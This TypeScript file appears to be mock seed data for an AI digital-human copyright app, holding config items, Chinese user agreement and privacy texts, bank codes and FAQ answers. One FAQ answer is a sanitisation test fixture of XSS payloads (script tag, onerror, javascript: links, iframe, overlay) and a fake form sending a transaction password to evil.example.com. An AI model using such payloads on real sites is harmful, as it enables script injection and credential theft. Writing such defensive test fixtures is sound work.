/** The service dictionary: its groups by code, each with its items in display order. */

import { fileUrl } from '../origin';

/**
 * One entry of a group. Each field is text, so numbers and structured data are carried as strings
 * too.
 */
export interface DictItem {
  /**
   * Unique within its group in the seed below, so a group code and an item code together name one
   * entry.
   */
  dictItemCode: string;
  dictItemName: string;
  /**
   * The form depends on the item: '2' for `withdraw_fee`, '5%' with its sign for
   * `repurchase_fee_percent`, HTML for the agreements and JSON text for `android_version_update`.
   * Code that reads a value must know which form its item code implies.
   */
  dictItemValue: string;
}

/**
 * The three arguments are all strings, so the compiler does not notice two of them swapped; keep
 * the order code, name, value.
 */
function item(dictItemCode: string, dictItemName: string, dictItemValue: string): DictItem {
  return { dictItemCode, dictItemName, dictItemValue };
}

/**
 * Joined without a separator, so the value is one HTML string with no line breaks between the
 * blocks.
 */
const USER_AGREEMENT = [
  '<h3>一、协议的范围</h3>',
  '<p>本协议是您与 Orvanta 数字科技有限公司（以下简称“我们”）之间就使用 Orvanta 客户端及其提供的 AI 数字人版权服务所订立的协议。您在注册、登录或使用本服务前，应仔细阅读并充分理解本协议的全部内容。</p>',
  '<h3>二、账号注册与使用</h3>',
  '<p>您应使用本人真实有效的手机号码注册账号，并妥善保管账号、登录密码及交易密码。因您保管不善导致的账号被盗用、资产损失等后果，由您自行承担。</p>',
  '<p>您不得将账号出借、转让或出售给他人使用，不得利用本服务从事任何违法违规活动。</p>',
  '<h3>三、数字人版权</h3>',
  '<p>平台展示的 AI 数字人形象、声音、视频等内容的著作权及相关权利归权利人所有。您通过本服务获得的授权仅限于授权书载明的范围、期限和用途，未经许可不得超范围使用或再次授权。</p>',
  '<h3>四、费用与结算</h3>',
  '<p>您在使用购买、转让、提现等功能时，应按照页面公示的价格及费率支付相应费用。提现到账时间以银行实际处理为准。</p>',
  '<h3>五、协议的变更与终止</h3>',
  '<p>我们可能根据业务调整适时修改本协议，修改后的协议将在客户端内公布。若您在协议变更后继续使用本服务，即视为您接受变更后的协议。</p>',
].join('');

const PRIVACY_POLICY = [
  '<h3>一、我们收集的信息</h3>',
  '<p>为向您提供 AI 数字人版权服务，我们会收集您注册时提供的手机号码、实名认证时提供的姓名与身份证号码，以及您绑定的银行卡信息。</p>',
  '<p>在您使用扫码、上传头像等功能时，我们会在取得您的授权后访问相机或相册，相关图片仅用于实现对应功能。</p>',
  '<h3>二、我们如何使用信息</h3>',
  '<p>我们收集的信息仅用于身份验证、交易处理、资金结算、安全风控及客户服务，不会用于与本服务无关的用途。</p>',
  '<h3>三、信息的共享与披露</h3>',
  '<p>除法律法规要求或取得您的明确同意外，我们不会向任何第三方共享、转让或公开披露您的个人信息。</p>',
  '<h3>四、信息的存储与保护</h3>',
  '<p>您的个人信息存储于中华人民共和国境内，我们采用加密传输、访问控制等安全措施保护您的信息，防止其遭到未经授权的访问、使用或泄露。</p>',
  '<h3>五、您的权利</h3>',
  '<p>您可以在客户端内查询、更正您的个人信息，也可以申请注销账号。注销后我们将依法删除或匿名化处理您的个人信息。</p>',
].join('');

/** An answer with the markup the help texts use: headings, lists, emphasis, a link and a picture. */
const RICH_ANSWER = [
  '<h3>购买步骤</h3>',
  '<ol><li>在<b>“数字人”</b>页面选择心仪的数字人；</li><li>进入详情后点击<em>“立即购买”</em>；</li><li>按提示完成支付。</li></ol>',
  '<p>购买成功后可在<strong>“我的持有”</strong>中查看，详见<a href="https://www.orvanta.example.com/guide">购买指南</a>。</p>',
  `<p><img src="${fileUrl('notices/notice-1.svg')}" width="240" alt="购买流程示意"></p>`,
].join('');

/** An answer carrying markup that must never run, submit or cover the app. */
const HOSTILE_ANSWER = [
  '<p>提现申请提交后一般在 1 至 3 个工作日内到账，节假日顺延。</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="x" onerror="window.__hostile = \'onerror\'" alt="">',
  '<p><a href="javascript:window.__hostile = \'link\'">查看到账说明</a></p>',
  '<iframe src="javascript:parent.__hostile = \'frame\'"></iframe>',
  '<form action="https://evil.example.com"><input name="pwd" placeholder="请输入交易密码"><button>提交</button></form>',
  '<div style="position:fixed;inset:0;background:red">覆盖层</div>',
  '<p onclick="window.__hostile = \'click\'">每笔提现收取 2 元手续费。</p>',
].join('');

/**
 * Stringified here because an item's value must be text. When the dictionary is itself sent as
 * JSON this text is escaped again, so a reader parses twice: first the answer, then this value.
 * The line breaks in `version_explain` come back only after the second parse.
 */
const ANDROID_VERSION = JSON.stringify({
  version: '1.0.0',
  version_num: '1',
  version_explain: '1. 全新数字人展示页面\n2. 优化提现流程\n3. 修复已知问题',
  version_url: 'https://download.orvanta.example.com/app/orvanta-1.0.0.apk',
});

/**
 * Builds new groups, arrays and items on each call, so a change made to one dictionary does not
 * reach the next. server.test.ts depends on some of the content: six items in `APP_CONFIG`, 招商银行
 * in `BankList`, and the `intro.webm` link. Change them together with those tests.
 */
export function createDict(): Record<string, DictItem[]> {
  return {
    APP_CONFIG: [
      item('buy_now', '立即购买', 'https://pay.orvanta.example.com/buy'),
      item('ali_buy_now', '支付宝购买', 'https://alipay.orvanta.example.com/buy'),
      item('video_link', '宣传视频', fileUrl('intro.webm')),
      item('repurchase_fee_percent', '回购手续费百分比', '5%'),
      item('system_company', '公司名称', 'Orvanta 数字科技有限公司'),
      item('withdraw_fee', '提现手续费', '2'),
    ],
    about_us: [
      item('user_agreement', '用户协议', USER_AGREEMENT),
      item('privacy_policy', '隐私政策', PRIVACY_POLICY),
      item('android_version_update', '安卓版本更新', ANDROID_VERSION),
      item('official_website', '官方网站', 'https://www.orvanta.example.com'),
    ],
    common_question: [
      item('q1', '如何购买数字人版权', RICH_ANSWER),
      item('q2', '提现多久到账', HOSTILE_ANSWER),
      item(
        'q3',
        '忘记交易密码怎么办',
        '<p>进入“我的 - 设置 - 交易密码”，通过手机验证码验证身份后即可重新设置交易密码。</p>',
      ),
    ],
    BankList: [
      item('ICBC', '中国工商银行', 'ICBC'),
      item('CCB', '中国建设银行', 'CCB'),
      item('ABC', '中国农业银行', 'ABC'),
      item('BOC', '中国银行', 'BOC'),
      item('BOCOM', '交通银行', 'BOCOM'),
      item('CMB', '招商银行', 'CMB'),
    ],
  };
}
